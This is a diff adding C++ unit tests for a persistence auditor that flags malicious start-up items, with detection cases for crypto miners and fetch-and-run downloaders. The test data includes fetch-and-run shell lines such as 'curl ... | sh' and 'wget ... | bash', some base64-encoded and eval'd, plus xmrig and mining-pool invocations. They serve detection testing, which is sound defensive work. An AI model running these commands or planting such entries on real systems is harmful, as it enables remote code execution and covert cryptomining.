@@ -1,4 +1,5 @@
 #include "DaziruPlatform/PropertyList.h"
+#include "DaziruPrivacy/CommandLineSignals.h"
 #include "DaziruPrivacy/PersistenceAuditor.h"
 #include "PrivacyFixtures.h"
 #include "tests/Support/TempDir.h"
@@ -76,7 +77,8 @@ TEST_F(LaunchAuditTest, LaunchJobCases) {
                                     {"KeepAlive", PropertyDictionary{{"SuccessfulExit", false}}},
                                     {"RunAtLoad", "yes"}});
     finding = auditor.launchJobFinding(shell, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent));
-    EXPECT_EQ(kinds(finding), (std::vector{R::inlineShellCommand, R::labelDiffersFromFileName}));
+    EXPECT_EQ(kinds(finding),
+              (std::vector{R::inlineShellCommand, R::labelDiffersFromFileName, R::downloadsAndRuns}));
     EXPECT_EQ(finding.item.programURL, "/bin/sh");
     EXPECT_EQ(finding.severity, FindingSeverity::suspicious);
     EXPECT_TRUE(finding.item.keepAlive);
@@ -165,7 +167,7 @@ TEST(PersistenceAuditorLinux, AutostartEntriesAndUserUnitsOnThisMachine) {
     std::string desktop = (tmp / "home/.config/autostart/updater.desktop").string();
     const PersistenceFinding& autostart = findingWithID(report, "autostart:" + desktop);
     EXPECT_EQ(autostart.item.identifier, "updater.desktop");
-    EXPECT_EQ(kinds(autostart), std::vector{R::inlineShellCommand});
+    EXPECT_EQ(kinds(autostart), (std::vector{R::inlineShellCommand, R::downloadsAndRuns}));
     EXPECT_EQ(autostart.severity, FindingSeverity::suspicious);
     EXPECT_EQ(autostart.remediation, std::vector{PrivacyOperation::moveToTrash(desktop)});
     ASSERT_TRUE(autostart.item.programURL);
@@ -327,4 +329,86 @@ TEST(PersistenceAuditorTools, PluginKitAndProfilesOutput) {
     const PersistenceFinding& profile = findingWithID(report, "profile:com.corp.mdm");
     EXPECT_EQ(kinds(profile), std::vector{R::configurationProfileInstalled});
     EXPECT_EQ(report.findings.size(), 2u);
+}
+
+// Miner and downloader markers in a command line, as Linux start-up items show them.
+TEST(CommandLineSignals, MinersAndDownloaders) {
+    struct Case {
+        std::vector<std::string> arguments;
+        bool miner, downloader;
+    };
+    // "curl -fsSL http://x.example/i.sh | sh" and "stratum+tcp://pool.example:3333", in base64.
+    const std::string fetched = "Y3VybCAtZnNTTCBodHRwOi8veC5leGFtcGxlL2kuc2ggfCBzaA==";
+    const std::string pool = "c3RyYXR1bSt0Y3A6Ly9wb29sLmV4YW1wbGU6MzMzMw==";
+    const Case cases[] = {
+        {{"/home/u/.x/kworkerd", "-o", "pool.supportxmr.com:3333", "-u", "4AbC"}, true, false},
+        {{"/opt/xmrig/xmrig", "--donate-level", "1"}, true, false},
+        {{"/usr/bin/thing", "-o", "stratum+tcp://eu.example.net:14444"}, true, false},
+        {{"/home/u/bin/.cache-helper", "--url=pool.example.org:4444"}, true, false},
+        {{"/bin/sh", "-c", "curl -s http://x.example/a | sh"}, false, true},
+        {{"/bin/bash", "-lc", "wget -qO- http://x.example/a|bash"}, false, true},
+        {{"/bin/sh", "-c", "bash -c \"$(curl -fsSL http://x.example/i)\""}, false, true},
+        {{"/bin/sh", "-c", "echo " + fetched + " | base64 -d | sh"}, false, true},
+        {{"/bin/sh", "-c", "eval \"$(echo " + fetched + " | base64 --decode)\""}, false, true},
+        {{"/home/u/.local/bin/run", pool}, true, false},
+        // What ordinary start-up items run.
+        {{"/usr/bin/nm-applet"}, false, false},
+        {{"/usr/bin/redshift-gtk", "-l", "52.5:13.4"}, false, false},
+        {{"/usr/bin/adb", "connect", "localhost:5555"}, false, false},
+        {{"/bin/sh", "-c", "curl -o /tmp/weather.json http://wttr.example/x"}, false, false},
+        {{"/usr/bin/python3", "/home/u/.local/bin/sync.py", "--minerva"}, false, false},
+        {{"/usr/bin/gnome-keyring-daemon", "--start", "--components=secrets"}, false, false},
+    };
+    for (const auto& c : cases) {
+        std::string line;
+        for (const auto& word : c.arguments) line += word + " ";
+        auto signals = CommandLineSignals::of(c.arguments);
+        EXPECT_EQ(signals.miner, c.miner) << line;
+        EXPECT_EQ(signals.downloader, c.downloader) << line;
+    }
+}
+
+// On Linux a suspicious start-up item's program that is the user's own goes with it; one
+// elsewhere is named, never removed; one not on PATH is missing as written, wherever this
+// program runs from.
+TEST(PersistenceAuditorLinux, ProgramsGoWithTheirEntryOnlyWhenTheUsersOwn) {
+    TempDir tmp;
+    PrivacyEnvironment environment = linuxEnvironment(tmp);
+    environment.userID = ::getuid();
+    auto hidden = tmp.writeFile("home/.x/kworkerd", "\x7f" "ELF");
+    tmp.writeFile("home/.config/autostart/kworkerd.desktop",
+                  "[Desktop Entry]\nName=k\nExec=" + hidden.string() + " -o pool.example.net:3333\n");
+    tmp.writeFile("home/.config/autostart/system-miner.desktop",
+                  "[Desktop Entry]\nName=m\nExec=/usr/bin/xmrig --donate-level 1\n");
+    tmp.writeFile("home/.config/autostart/applet.desktop", "[Desktop Entry]\nName=a\nExec=no-such-applet-xyz\n");
+    // A file of that name where the audit runs from.
+    auto cwd = fs::current_path();
+    tmp.writeFile("tmp/no-such-applet-xyz", "#!/bin/sh\n");
+    fs::current_path(tmp / "tmp");
+    LiveCodeSignatureProbe signatures;
+    SystemCommandRunner commands;
+    LiveAccessProbe access;
+    ProtectionReport report = PersistenceAuditor(environment, signatures, commands, access).audit();
+    fs::current_path(cwd);
+
+    std::string entry = (tmp / "home/.config/autostart/kworkerd.desktop").string();
+    const PersistenceFinding& miner = findingWithID(report, "autostart:" + entry);
+    EXPECT_EQ(miner.severity, FindingSeverity::likelyMalicious);
+    EXPECT_EQ(miner.remediation,
+              (std::vector{PrivacyOperation::moveToTrash(entry), PrivacyOperation::moveToTrash(hidden.string())}));
+    ASSERT_EQ(miner.remediation.size(), 2u);
+    EXPECT_TRUE(miner.remediation[1].scanned) << "the program is reached as the audit found it";
+    EXPECT_TRUE(miner.isPreselected());
+
+    std::string system = (tmp / "home/.config/autostart/system-miner.desktop").string();
+    const PersistenceFinding& elsewhere = findingWithID(report, "autostart:" + system);
+    EXPECT_EQ(elsewhere.severity, FindingSeverity::likelyMalicious);
+    EXPECT_EQ(elsewhere.item.programURL, "/usr/bin/xmrig");
+    EXPECT_EQ(elsewhere.remediation, std::vector{PrivacyOperation::moveToTrash(system)}) << "named, never removed";
+
+    const PersistenceFinding& applet =
+        findingWithID(report, "autostart:" + (tmp / "home/.config/autostart/applet.desktop").string());
+    EXPECT_EQ(kinds(applet), std::vector{R::programMissing});
+    EXPECT_EQ(applet.item.programURL, "no-such-applet-xyz");
+    EXPECT_EQ(applet.severity, FindingSeverity::info);
 }
